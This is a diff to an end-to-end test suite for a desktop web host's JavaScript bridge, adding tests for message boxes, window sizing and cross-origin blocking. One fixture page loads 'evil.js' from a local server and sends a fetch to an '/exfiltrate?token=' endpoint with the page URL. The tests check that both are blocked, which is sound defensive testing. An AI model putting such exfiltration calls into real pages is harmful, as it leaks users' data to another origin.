@@ -3,8 +3,10 @@
 import { before, after, describe, it } from 'node:test';
 import assert from 'node:assert/strict';
 import fs from 'node:fs';
+import http from 'node:http';
+import os from 'node:os';
 import path from 'node:path';
-import { Driver } from './webdriver.mjs';
+import { Driver, freePort } from './webdriver.mjs';
 
 const HOST = process.env.LW_BRIDGE_HOST;
 const PAGES = process.env.LW_E2E_PAGES;
@@ -18,11 +20,11 @@ const DISP_E_UNKNOWNNAME = -2147352570;
 
 let driver;
 
-async function startHost(extraArgs = []) {
+async function startHost(extraArgs = [], pages = PAGES) {
   const started = await Driver.start(WEBDRIVER);
   await started.newSession({
     browserName: 'QuillmapInstall',
-    'webkitgtk:browserOptions': { binary: HOST, args: ['--automation', `--pages=${PAGES}`, ...extraArgs] },
+    'webkitgtk:browserOptions': { binary: HOST, args: ['--automation', `--pages=${pages}`, ...extraArgs] },
   });
   await started.sessionRequest('POST', '/timeouts', { script: 120000 });
   return started;
@@ -42,16 +44,56 @@ function inPage(body) {
   return driver.execute(outcome, body);
 }
 
+// A server of another origin on the same machine, as a page might be lured to load from.
+let outside;
+const outsideRequests = [];
+let pagesCopy;
+
+// The test pages, plus one that loads a script and more from the outside server.
+function pagesWithOutsideContent(port) {
+  const folder = fs.mkdtempSync(path.join(os.tmpdir(), 'lw-e2e-pages-'));
+  fs.cpSync(PAGES, folder, { recursive: true });
+  const origin = `http://127.0.0.1:${port}`;
+  fs.writeFileSync(path.join(folder, 'outside.html'), `<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>Outside content</title>
+<script>
+  window.violations = [];
+  document.addEventListener('securitypolicyviolation', function (e) { window.violations.push(e.blockedURI); });
+  window.inlineRan = true;
+</script>
+<script src="${origin}/evil.js"></script>
+<link rel="stylesheet" href="${origin}/evil.css">
+</head><body><img id="picture" src="${origin}/evil.png" alt="">
+<script>
+  window.fetchOutcome = 'pending';
+  fetch('${origin}/exfiltrate?token=' + encodeURIComponent(location.href))
+    .then(function () { window.fetchOutcome = 'sent'; }, function () { window.fetchOutcome = 'blocked'; });
+</script></body></html>`);
+  return folder;
+}
+
 describe('bridge', () => {
   before(async () => {
     assert.ok(HOST && PAGES, 'LW_BRIDGE_HOST and LW_E2E_PAGES must be set');
-    driver = await startHost();
+    const port = await freePort();
+    outside = http.createServer((request, response) => {
+      outsideRequests.push(request.url);
+      response.setHeader('Access-Control-Allow-Origin', '*');
+      response.end(request.url.startsWith('/evil.js')
+        ? 'window.evilRan = true; window.evilSawExternal = typeof window.external.typedValue;'
+        : '');
+    });
+    await new Promise((resolve) => outside.listen(port, '127.0.0.1', resolve));
+    pagesCopy = pagesWithOutsideContent(port);
+    driver = await startHost([], pagesCopy);
     await driver.waitFor("return window.loadResults !== undefined && document.readyState === 'complete'");
   });
 
   after(async () => {
     if (driver) await driver.quit();
     driver = null;
+    if (outside) outside.close();
+    if (pagesCopy) fs.rmSync(pagesCopy, { recursive: true, force: true });
   });
 
   it('serves the page whose load-time calls reach the native side', async () => {
@@ -182,6 +224,56 @@ describe('bridge', () => {
     assert.equal(png.subarray(1, 4).toString(), 'PNG');
     fs.mkdirSync(ARTIFACTS, { recursive: true });
     fs.writeFileSync(path.join(ARTIFACTS, 'bridge-window.png'), png);
+  });
+
+  it('keeps timers and page callbacks running while a message box is open', async () => {
+    const seen = await driver.executeAsync(`
+      var done = arguments[arguments.length - 1];
+      var ticks = 0;
+      var timer = setInterval(function () { ++ticks; }, 50);
+      var calls = 0;
+      var finalAt = null;
+      window.external.runProgress(300, function (result) {
+        ++calls;
+        if (result === 0) finalAt = Date.now();
+      });
+      window.external.messageBox('Timers and callbacks go on', 'answer:2500:ok');
+      var closedAt = Date.now();
+      clearInterval(timer);
+      var ticksDuringBox = ticks;
+      setTimeout(function () {
+        done({ticksDuringBox: ticksDuringBox, calls: calls, finalDuringBox: finalAt !== null && finalAt <= closedAt});
+      }, 300);`);
+    assert.equal(seen.calls, 301);
+    assert.ok(seen.finalDuringBox, 'the final callback came only after the box closed');
+    assert.ok(seen.ticksDuringBox >= 10, `the page's timer ran ${seen.ticksDuringBox} times during the box`);
+  });
+
+  it('chooses OK when Return is pressed in an OK/Cancel box', async () => {
+    assert.deepEqual(await inPage("return external.askConfirm('Continue?', 'answer:300:return');"), [null, true]);
+  });
+
+  it('keeps a huge window size within the screen, and the page answering', async () => {
+    await driver.execute('window.external.setWindowSize(100000, 100000);');
+    const state = await windowState();
+    assert.ok(state.width <= 1280 && state.height <= 1024, `window of ${state.width} x ${state.height}`);
+    assert.ok(state.width > 0 && state.height > 0);
+    assert.deepEqual(await inPage("return external.typedValue('i4');"), [null, -123456]);
+    await driver.execute('window.external.setWindowSize(640, 360);');
+  });
+
+  it('runs no script of another origin in its pages, and sends nothing there', async () => {
+    await driver.execute("location.href = 'outside.html';");
+    await driver.waitFor("return document.title === 'Outside content' && document.readyState === 'complete' && window.fetchOutcome !== 'pending'");
+    const seen = await driver.execute(`return {inline: window.inlineRan === true, evil: window.evilRan === true,
+      fetch: window.fetchOutcome, picture: document.getElementById('picture').naturalWidth, violations: window.violations};`);
+    assert.equal(seen.inline, true, "the page's own inline script must run");
+    assert.equal(seen.evil, false, 'the outside script ran');
+    assert.equal(seen.fetch, 'blocked');
+    assert.equal(seen.picture, 0);
+    assert.ok(seen.violations.some((uri) => uri.includes('/evil.js')), JSON.stringify(seen.violations));
+    assert.deepEqual(outsideRequests, [], 'the outside server was asked for something');
+    assert.deepEqual(await inPage("return external.typedValue('i4');"), [null, -123456]);
   });
 
   it('navigates in place to another page of the folder, which gets the bridge too', async () => {
